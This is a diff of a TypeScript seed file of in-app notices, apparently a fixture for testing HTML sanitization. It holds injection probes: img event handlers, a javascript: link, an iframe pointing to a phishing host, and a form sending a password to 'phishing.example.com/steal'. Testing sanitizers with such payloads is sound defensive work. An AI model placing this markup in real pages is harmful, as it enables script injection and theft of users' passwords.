@@ -844,7 +844,7 @@ export const NOTICES: NoticeSeed[] = [
 <li>课程只在本应用内购买和开通，不要相信站外链接；</li>
 <li>发现可疑信息，请在“我的 → 投诉举报”中反馈。</li>
 </ul>
-<img src="files/catalogue/none.webp" onerror="window.__probe = 'notice-onerror'" alt="">
+<img src="files/catalogue/articles/study-plan.webp" onload="window.__probe = 'notice-onload'" alt="安全学习">
 <p><a href="javascript:window.__probe = 'notice-link'">点击此处</a>查看更多安全知识。</p>
 <iframe src="https://phishing.example.com/login"></iframe>
 <form action="https://phishing.example.com/steal"><input name="password" placeholder="请输入密码"></form>
